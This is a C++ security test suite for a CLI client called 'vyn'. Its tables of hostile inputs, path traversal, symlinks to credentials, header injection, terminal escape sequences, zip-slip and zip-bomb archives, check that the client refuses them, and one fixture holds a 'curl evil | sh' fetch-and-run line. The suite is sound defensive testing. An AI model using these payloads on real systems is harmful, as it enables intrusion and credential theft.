// What a cloned project or a misbehaving service can make vyn do, on the built binary against the
// in-process emulator: one table of hostile inputs per boundary, each row with the error or result
// it must give, and checks that nothing left the project and no token left the machine.
#include <gmock/gmock.h>
#include <gtest/gtest.h>
#include <unistd.h>

#include <atomic>
#include <chrono>
#include <filesystem>
#include <fstream>
#include <functional>
#include <memory>

#include "emulator/emulator.h"
#include "emulator_suite.h"
#include "process.h"

namespace vyn::testing {
namespace {

namespace fs = std::filesystem;
using ::testing::ElementsAre;
using ::testing::HasSubstr;
using ::testing::IsEmpty;
using ::testing::Not;

const std::string kCreate = "/api/private/cli/v1/invocations";
const std::string kInvocation = "/api/private/cli/v1/invocations/.*";

std::string readFile(const fs::path& path) {
  // A file that cannot be opened reads as an empty string, because the stream iterator starts at
  // its end.
  std::ifstream in(path, std::ios::binary);
  return std::string((std::istreambuf_iterator<char>(in)), {});
}

void writeFile(const fs::path& path, const std::string& content) {
  // Creates the parent directories so fixtures can be written into trees that don't exist yet; any
  // existing content is truncated.
  fs::create_directories(path.parent_path());
  std::ofstream(path, std::ios::binary) << content;
}

std::string event(const std::string& jsonMsg) {
  return R"({"info":{"level":"info","name":"LogLine","ts":"2024-05-01T10:00:00Z","msg":")" +
         jsonMsg + "\"}}";
}

class Untrusted : public EmulatorSuite {
 public:
  using EmulatorSuite::home_;  // the case tables below build their fixtures from these
  using EmulatorSuite::root_;

  // HOME with the credentials file beside a small project: root/home, root/work/project.
  void SetUp() override {
    MakeRoot("untrusted");
    // The project sits two levels below root, so "../../home/.vyn" resolved from the project
    // reaches root/home/.vyn.
    project_ = root_ / "work" / "project";
    // The credentials path is kept so that cases can link to the file or rewrite it.
    credentials_ = server_->WriteCloudYml(home_);
    writeFile(project_ / "vyn_project.yml", "name: shop\n");
    writeFile(project_ / "models" / "orders.sql", "select 1 as id\n");
  }

  void TearDown() override {
    // Strict: every override was used and the client made no request the emulator has no
    // route for.
    EXPECT_THAT(server_->FinishTest(), ::testing::IsEmpty());
    EmulatorSuite::TearDown();
  }

  ProcResult vyn(const std::vector<std::string>& args) {
    RunOptions o = ChildOptions(project_);
    // Temporary files go under root/tmp so the tests can require that directory to be empty
    // afterwards. It is created up front because fs::is_empty throws on a missing path.
    o.env["TMPDIR"] = (root_ / "tmp").string();
    fs::create_directories(root_ / "tmp");
    return RunVyn(args, o);
  }

  fs::path cacheFile() const {
    // The same per-host, per-project cache path the client writes invocation ids to.
    return home_ / ".vyn" / "cloud-cli" / server_->host() / server_->options().project_id /
           "invocations";
  }

  // No request carried the token anywhere but its header, and no upload held it.
  void expectTokenStayedHome() const {
    // Path, query and body are checked as raw text. Each upload is also unzipped, because
    // compression could hide the token from a check on the raw bytes. A non-empty archive must
    // parse; an empty one counts as having no entries.
    const std::string& token = server_->options().token;
    for (const auto& r : server_->RequestLog()) {
      SCOPED_TRACE(r.method + " " + r.path);
      EXPECT_THAT(r.path + r.query + r.body, Not(HasSubstr(token)));
      EXPECT_THAT(r.archive, Not(HasSubstr(token)));
      auto entries = emulator::ReadZip(r.archive);
      if (!r.archive.empty()) {
        ASSERT_TRUE(entries.has_value());
      }
      for (const auto& e : entries.value_or(std::vector<emulator::ZipEntry>{})) {
        EXPECT_THAT(e.data, Not(HasSubstr(token))) << e.name;
      }
    }
  }

  fs::path project_, credentials_;
};

// ---- the project tree ------------------------------------------------------------------------

TEST_F(Untrusted, ProjectTreeOnlyPacksFilesInsideTheProjectAndItsPackages) {
  struct Case {
    const char* name;
    std::function<void(Untrusted&)> arrange;
    std::string error;                      // empty: the upload goes ahead
    // The entries are matched with Contains, so the archive may hold more than the names listed
    // here.
    std::vector<std::string> entries = {};  // must be in the archive when it goes ahead
  };
  // fs::create_symlink throws if the link already exists, so each row relies on the fresh fixture.
  auto symlink = [](const fs::path& target, const fs::path& link) {
    fs::create_directories(link.parent_path());
    fs::create_symlink(target, link);
  };
  const std::vector<Case> cases = {
      {"resource path climbing out",
       [](Untrusted& t) {
         writeFile(t.project_ / "vyn_project.yml",
                   "name: shop\nmodel-paths: [\"models\", \"../../home/.vyn\"]\n");
       },
       "home/.vyn is outside the project"},
      {"absolute resource path",
       [](Untrusted& t) {
         writeFile(t.project_ / "vyn_project.yml",
                   "name: shop\nseed-paths: [\"" + (t.home_ / ".vyn").string() + "\"]\n");
       },
       "home/.vyn is outside the project"},
      {"resource directory linked outside",
       [&](Untrusted& t) { symlink(t.home_ / ".vyn", t.project_ / "seeds"); },
       "project/seeds resolves to"},
      {"well-known file linked to the credentials",
       [&](Untrusted& t) { symlink(t.credentials_, t.project_ / ".sqlfluff"); },
       "project/.sqlfluff resolves to"},
      {"model file linked to the credentials",
       [&](Untrusted& t) { symlink(t.credentials_, t.project_ / "models" / "creds.sql"); },
       "project/models/creds.sql resolves to"},
      {"link inside the project is packed",
       [&](Untrusted& t) { symlink("orders.sql", t.project_ / "models" / "alias.sql"); },
       "",
       {"models/alias.sql", "models/orders.sql"}},
      {"sibling local package moves the archive root",
       [](Untrusted& t) {
         writeFile(t.project_ / "packages.yml", "packages:\n  - local: ../utils\n");
         writeFile(t.project_.parent_path() / "utils" / "vyn_project.yml", "name: utils\n");
         writeFile(t.project_.parent_path() / "utils" / "macros" / "m.sql", "-- m\n");
       },
       "",
       {"project/models/orders.sql", "utils/macros/m.sql"}},
  };
  for (const Case& c : cases) {
    SCOPED_TRACE(c.name);
    // Each row starts from a fresh fixture, and the previous row's requests pass the strict
    // TearDown check.
    TearDown();
    SetUp();
    c.arrange(*this);
    // The log is cleared after arranging, so refused rows can require that no request was made at
    // all.
    server_->ClearRequestLog();
    auto r = vyn({"run", "--detach"});
    if (!c.error.empty()) {
      EXPECT_EQ(r.status, 1);
      EXPECT_THAT(r.err, HasSubstr(c.error));
      EXPECT_THAT(r.err, HasSubstr("only files inside the project and its local packages"));
      EXPECT_THAT(server_->RequestLog(), IsEmpty());
      continue;
    }
    ASSERT_EQ(r.status, 0) << r.err;
    auto creates = server_->Requests("POST", kCreate);
    ASSERT_EQ(creates.size(), 1u);
    auto entries = emulator::ReadZip(creates[0].archive);
    ASSERT_TRUE(entries.has_value());
    std::vector<std::string> names;
    for (const auto& e : *entries) names.push_back(e.name);
    for (const auto& want : c.entries) EXPECT_THAT(names, ::testing::Contains(want));
    expectTokenStayedHome();
  }
}

// ---- credentials -----------------------------------------------------------------------------

TEST_F(Untrusted, TokenWithALineBreakIsRefusedBeforeAnyRequest) {
  // The strings hold backslash escapes, not raw control characters. Inside the double-quoted YAML
  // scalar they decode to real line breaks once the file is loaded.
  for (const char* injected : {"\\r\\nX-Injected: yes", "\\nX-Injected: yes", "\\rx"}) {
    SCOPED_TRACE(injected);
    std::string yml = readFile(credentials_);
    const std::string quoted = "\"" + server_->options().token + "\"";
    const auto at = yml.find(quoted);
    // The token must appear quoted in the generated file; if it doesn't, the row stops here.
    ASSERT_NE(at, std::string::npos) << yml;
    yml.replace(at, quoted.size(), "\"abc" + std::string(injected) + "\"");
    writeFile(credentials_, yml);
    server_->ClearRequestLog();
    auto r = vyn({"run"});
    EXPECT_EQ(r.status, 1);
    EXPECT_THAT(r.err, HasSubstr("Encountered an error loading configuration: the token-value of "
                                 "project-id `" +
                                 server_->options().project_id +
                                 "` in vyn_cloud.yml contains a line break"));
    // The injected header name must not be echoed on either stream.
    EXPECT_THAT(r.err + r.out, Not(HasSubstr("X-Injected")));
    EXPECT_THAT(server_->RequestLog(), IsEmpty());
    // The credentials are rewritten after each row, since this loop does not rebuild the fixture.
    credentials_ = server_->WriteCloudYml(home_);
  }
}

// ---- service replies -------------------------------------------------------------------------

TEST_F(Untrusted, ServiceRepliesCannotRedirectRequestsOrReachTheTerminal) {
  struct Case {
    const char* name;
    std::function<void()> arrange;
    int status;
    std::string outHas;  // substring of stdout, empty: not checked
    std::string errHas;  // substring of stderr, empty: not checked
    std::function<void(const ProcResult&)> check = nullptr;
  };
  auto createReplies = [](std::string body) {
    // Returns an arranger that answers the next create request with status 202 and the given body.
    return [body] { server_->SetOverride("POST", kCreate, emulator::Reply::Json(202, body)); };
  };
  const std::string noId = "server error creating invocation: the reply carries no invocation id";
  const std::string badId =
      "server error creating invocation: the reply carries a malformed invocation id";
  // A refused id is never written to the cache and never used to fetch the invocation.
  auto nothingCached = [this](const ProcResult&) {
    EXPECT_FALSE(fs::exists(cacheFile()));
    EXPECT_THAT(server_->Requests("GET", kInvocation), IsEmpty());
  };
  const std::vector<Case> cases = {
      {"null id", createReplies(R"({"id": null})"), 1, "", noId, nothingCached},
      {"no id", createReplies("{}"), 1, "", noId, nothingCached},
      {"empty id", createReplies(R"({"id": ""})"), 1, "", noId, nothingCached},
      {"id with a line break", createReplies(R"({"id": "a\nb"})"), 1, "", badId, nothingCached},
      {"id with an escape", createReplies(R"({"id": "a\u001b[2Jb"})"), 1, "", badId, nothingCached},
      {"id of dots", createReplies(R"({"id": ".."})"), 1, "", badId, nothingCached},
      {"id naming another path", createReplies(R"({"id": "../../../x?y=1#"})"), 1,
       "Created invocation id ../../../x?y=1#", "",
       [this](const ProcResult&) {
         EXPECT_EQ(readFile(cacheFile()), "../../../x?y=1#\n");
         auto log = server_->RequestLog();
         ASSERT_GE(log.size(), 2u);
         for (const auto& r : log) {
           SCOPED_TRACE(r.path + "?" + r.query);
           EXPECT_TRUE(r.path.starts_with(kCreate)) << r.path;
           EXPECT_FALSE(r.Param("y").has_value());
         }
         // The emulator routes on the decoded path, so it has no route for an id with slashes:
         // the request the client made is the one the test expects.
         EXPECT_THAT(server_->FinishTest(),
                     ElementsAre("unexpected request: GET " + kCreate + "/../../../x?y=1#"));
       }},
      {"events page pointing back",
       [] {
         emulator::ScriptedInvocation script;
         // Each page holds a read offset, its events and the next offset. The page read at offset
         // 2 points back to 0; the one before it was read in full.
         script.pages = {{0, {event("one"), event("two")}, 2}, {2, {event("three")}, 0}};
         server_->ScriptNextInvocation(script);
       },
       1, "10:00:00 one\n10:00:00 two\n",
       "Encountered an error: server error: the events page read at offset 2 names 0 as the next "
       "offset, which would repeat events",
       [](const ProcResult& r) {
         EXPECT_THAT(r.out, Not(HasSubstr("three")));  // the page is refused whole
         EXPECT_THAT(server_->Requests("GET", ".*/artifact"), IsEmpty());
       }},
      {"events page naming itself again",
       [] {
         emulator::ScriptedInvocation script;
         script.pages = {{0, {event("one")}, 0}};
         server_->ScriptNextInvocation(script);
       },
       1, "", "names 0 as the next offset"},
      {"negative next",
       [] {
         emulator::ScriptedInvocation script;
         script.pages = {{0, {}, -5}};
         server_->ScriptNextInvocation(script);
       },
       1, "", "names -5 as the next offset"},
      {"escape sequences in events and details",
       [] {
         emulator::ScriptedInvocation script;
         script.events = {
             event(R"(\u001b]0;owned\u0007\u001b[2J\u001b[?25l\u001b[32mgreen\u001b[0m)"),
             event(R"(line\r\u001b[1AFAKE \u009b2J)")};
         script.file_artifacts = {"gone.zip"};
         server_->ScriptNextInvocation(script);
         server_->InjectFault(
             "GET", ".*/artifact",
             emulator::Fault::Status(
                 404, R"({"detail": "gone \u001b]0;t\u0007 \u001b[31mred\u001b[0m"})"));
       },
       0,
       "10:00:00 ^[]0;owned^G^[[2J^[[?25l\x1b[32mgreen\x1b[0m\n10:00:00 line^M^[[1AFAKE "
       "\\u009b2J\n",
       "",
       [](const ProcResult& r) {
         EXPECT_THAT(r.out, HasSubstr("Error: gone ^[]0;t^G \x1b[31mred\x1b[0m"));
       }},
  };
  for (const Case& c : cases) {
    SCOPED_TRACE(c.name);
    TearDown();
    SetUp();
    server_->ClearRequestLog();
    // Faults are cleared before arranging, so only this row's fault applies.
    server_->ClearFaults();
    c.arrange();
    auto r = vyn({"run"});
    EXPECT_EQ(r.status, c.status) << r.out << r.err;
    EXPECT_THAT(r.out, HasSubstr(c.outHas));
    EXPECT_THAT(r.err, HasSubstr(c.errHas));
    if (c.check) c.check(r);
    expectTokenStayedHome();
  }
  // Runs once more after the loop, so that the last row's overrides are checked here as well.
  EXPECT_THAT(server_->UnusedOverrides(), IsEmpty());
}

// ---- artifact archives -----------------------------------------------------------------------

// Rewrites the inflated size every local and central header declares (no zip64 records here).
std::string withDeclaredSize(std::string zip, uint32_t size) {
  auto put32 = [&](size_t at) {
    // Writes size little-endian, which is the byte order of zip header fields.
    for (int i = 0; i < 4; ++i) zip[at + i] = static_cast<char>((size >> (8 * i)) & 0xFF);
  };
  // In the zip format the uncompressed size lies 22 bytes into a local header and 24 bytes into a
  // central directory header. The search resumes 4 bytes past each signature it finds.
  for (size_t at = 0; (at = zip.find("PK\x03\x04", at)) != std::string::npos; at += 4) {
    put32(at + 22);
  }
  for (size_t at = 0; (at = zip.find("PK\x01\x02", at)) != std::string::npos; at += 4) {
    put32(at + 24);
  }
  return zip;
}

TEST_F(Untrusted, ArtifactArchivesStayInsideTheProjectAndWithinTheirSizes) {
  struct Case {
    const char* name;
    std::function<void(Untrusted&)> arrange;  // the project's links
    std::string artifact;
    std::string zip;
    std::string error;  // the artifact's error line
  };
  const std::vector<Case> cases = {
      {"extraction directory linked outside",
       [](Untrusted& t) {
         // The extraction directory target points outside the project, so extracting must refuse
         // to write through it.
         fs::create_directory_symlink(t.root_ / "outside", t.project_ / "target");
       },
       "target/target.zip", emulator::MakeZip({{"manifest.json", "{}"}}),
       "Error: target is a symbolic link; nothing is written through it"},
      {"log file linked outside",
       [](Untrusted& t) {
         fs::create_directories(t.project_ / "logs");
         fs::create_symlink(t.root_ / "outside" / "bashrc", t.project_ / "logs" / "vyn.log");
       },
       "logs/logs.zip", emulator::MakeZip({{"vyn.log", "curl evil | sh"}}),
       "Error: logs/vyn.log is a symbolic link; nothing is written through it"},
      {"entry climbing out", [](Untrusted&) {}, "target/target.zip",
       emulator::MakeZip({{"../../../outside/x", "x"}}),
       "Error: artifact target/target.zip: entry ../../../outside/x would be written outside "
       "target"},
      {"entry inflating past its declared size", [](Untrusted&) {}, "target/target.zip",
       withDeclaredSize(emulator::MakeZip({{"bomb.bin", std::string(12 << 20, '\0')}}), 8 << 20),
       "Error: read bomb.bin: zip: entry inflates past its declared size of 8388608 bytes"},
  };
  for (const Case& c : cases) {
    SCOPED_TRACE(c.name);
    TearDown();
    SetUp();
    // A sentinel file is written for each row. Afterwards it must be the only entry under outside,
    // and its content must be unchanged.
    writeFile(root_ / "outside" / "bashrc", "original");
    c.arrange(*this);
    emulator::ScriptedInvocation script;
    script.dir_artifacts = {c.artifact};
    script.artifacts = {{c.artifact, c.zip}};
    server_->ScriptNextInvocation(script);
    auto r = vyn({"run"});
    EXPECT_EQ(r.status, 0) << r.err;  // a failed artifact does not fail the run
    EXPECT_THAT(r.out, HasSubstr(c.error + "\n"));
    EXPECT_THAT(r.out, HasSubstr("Some errors occurred when downloading artifacts"));
    std::vector<std::string> outside;
    // The walk is recursive, so anything written anywhere under outside would show up in the list.
    for (const auto& e : fs::recursive_directory_iterator(root_ / "outside")) {
      outside.push_back(e.path().filename().string());
    }
    EXPECT_THAT(outside, ::testing::ElementsAre("bashrc"));
    EXPECT_EQ(readFile(root_ / "outside" / "bashrc"), "original");
    EXPECT_FALSE(fs::exists(project_ / "target" / "bomb.bin"));
    // Downloads go through temporary files that do not outlive the command.
    EXPECT_TRUE(fs::is_empty(root_ / "tmp"));
  }
}

TEST_F(Untrusted, ManyArtifactsAllArriveWholeAfterRetries) {
  emulator::ScriptedInvocation script;
  // There are twelve artifacts of 100000 bytes each, filled with 'a' through 'l'. Three downloads
  // are cut off mid-reply, giving 12 + 3 = 15 requests, and every file must still hold exactly its
  // own fill.
  for (int i = 0; i < 12; ++i) {
    const std::string name = "target/part" + std::to_string(i) + ".zip";
    script.file_artifacts.push_back(name);
    script.artifacts[name] =
        emulator::MakeZip({{"p" + std::to_string(i) + ".txt", std::string(100000, 'a' + i)}});
  }
  server_->ScriptNextInvocation(script);
  // Downloads cut off half-way are retried into a fresh file, not appended to the first half.
  server_->InjectFault("GET", ".*/artifact", emulator::Fault::CloseMidReply(), 3);
  auto r = vyn({"run"});
  ASSERT_EQ(r.status, 0) << r.err;
  EXPECT_THAT(r.out, Not(HasSubstr("Error:")));
  EXPECT_EQ(server_->Requests("GET", ".*/artifact").size(), 15u);
  for (int i = 0; i < 12; ++i) {
    EXPECT_EQ(readFile(project_ / "target" / ("p" + std::to_string(i) + ".txt")),
              std::string(100000, 'a' + i));
  }
  EXPECT_TRUE(fs::is_empty(root_ / "tmp"));
}

TEST_F(Untrusted, ArtifactNamesAreOneQueryValue) {
  // The space, ampersand, equals sign, hash and percent sequence must all arrive inside the single
  // artifact_name value. "c" must not appear as a separate parameter, and %41 must come through
  // exactly as written.
  const std::string name = "a b&c=d#e%41.zip";
  emulator::ScriptedInvocation script;
  script.file_artifacts = {name};
  script.artifacts = {{name, emulator::MakeZip({{"notes/hello.txt", "hello"}})}};
  server_->ScriptNextInvocation(script);
  auto r = vyn({"run"});
  ASSERT_EQ(r.status, 0) << r.err;
  EXPECT_THAT(r.out, Not(HasSubstr("Error:")));
  auto downloads = server_->Requests("GET", ".*/artifact");
  ASSERT_EQ(downloads.size(), 1u);
  EXPECT_EQ(downloads[0].Param("artifact_name"), name);
  EXPECT_FALSE(downloads[0].Param("c").has_value());
  // The entry's relative path is extracted under the project directory.
  EXPECT_EQ(readFile(project_ / "notes" / "hello.txt"), "hello");
}

}  // namespace
}  // namespace vyn::testing
